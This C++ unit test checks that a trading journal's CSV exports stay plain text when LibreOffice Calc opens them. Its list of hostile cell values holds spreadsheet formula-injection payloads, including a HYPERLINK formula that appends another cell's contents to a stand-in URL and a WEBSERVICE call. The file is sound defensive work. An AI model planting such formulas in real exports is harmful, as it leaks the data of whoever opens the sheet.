// The exports opened the way the trader opens them: LibreOffice Calc, told to work out formulas,
// reads the journal and the instrument files. A note or a name that a spreadsheet would run as a
// formula must arrive as text. Runs only where `soffice` is installed.
#include "forex/instrument_csv.h"
#include "journal/journal_csv.h"
#include "journal/journal_test_entries.h"
#include "support/temp_folder.h"

#include <cstdlib>
#include <gtest/gtest.h>
#include <map>
#include <string>
#include <vector>

namespace pelorix {
namespace {

using testing::TempFolder;

// Texts each of which Calc would take for the start of a formula, or a cell hiding one.
const std::vector<std::string> kHostile = {
    "=HYPERLINK(\"http://example.com/?r=\"&L2;\"открыть\")",
    "=WEBSERVICE(\"http://example.com\")",
    "+1+1",
    "-2+3",
    "@SUM(1;2)",
    "\t=1+1",
    "\r=1+1",
};

bool sofficeInstalled() {
    return std::system("command -v soffice >/dev/null 2>&1") == 0;
}

// Each file (our format: UTF-8, ';', decimal comma) opened in Calc with formulas worked out and
// saved as a flat OpenDocument sheet, all in one start of Calc; the sheets' XML by file name.
std::map<std::string, std::string> openedInCalc(const TempFolder& folder,
                                                const std::map<std::string, std::string>& files) {
    std::string names;
    for (const auto& [name, csv] : files) {
        folder.writeBytes(name + ".csv", csv);
        names += " '" + name + ".csv'";
    }
    // Separator ';', quote '"', UTF-8, from line 1, Russian locale, formulas evaluated.
    const std::string options = "59,34,76,1,,1049,false,true,false,false,false,-1,true";
    const std::string command =
        "cd '" + folder.path().string() + "' && soffice -env:UserInstallation=file://" +
        folder.file("profile").string() + " --headless --infilter='CSV:" + options +
        "' --convert-to fods" + names + " >/dev/null 2>&1";
    EXPECT_EQ(std::system(command.c_str()), 0) << command;
    std::map<std::string, std::string> sheets;
    for (const auto& [name, csv] : files)
        sheets[name] = folder.exists(name + ".fods") ? folder.readBytes(name + ".fods") : "";
    return sheets;
}

TEST(SpreadsheetOpen, NoCellOfEitherExportBecomesAFormulaInCalc) {
    if (!sofficeInstalled()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
    TempFolder folder;
    std::vector<JournalEntry> entries;
    std::vector<InstrumentRow> instruments;
    for (const std::string& text : kHostile) {
        JournalEntry e = testing::plannedTrade("2026-03-02 10:00:00");
        e.note = text;
        e.instrument = text;
        entries.push_back(e);
        instruments.push_back({text, "прямая", 0.0001, 2});
    }
    const auto sheets =
        openedInCalc(folder, {{"journal", journalCsv(entries, ',')},
                              {"instruments", instrumentsCsv(instruments, ',')},
                              // A cell written as it is, unguarded: the check must see it.
                              {"unguarded", "\xEF\xBB\xBFЗаметка;Число\r\n=1+2;1,5\r\n"}});
    EXPECT_NE(sheets.at("unguarded").find("table:formula="), std::string::npos)
        << "Calc did not work out formulas: the check would prove nothing";
    for (const char* name : {"journal", "instruments"}) {
        SCOPED_TRACE(name);
        const std::string& sheet = sheets.at(name);
        ASSERT_FALSE(sheet.empty()) << "Calc wrote no sheet";
        EXPECT_EQ(sheet.find("table:formula="), std::string::npos) << sheet;
        // The texts arrive, as texts.
        for (const char* part : {"HYPERLINK", "WEBSERVICE", "SUM(1;2)"})
            EXPECT_NE(sheet.find(part), std::string::npos) << part;
    }
}

} // namespace
} // namespace pelorix
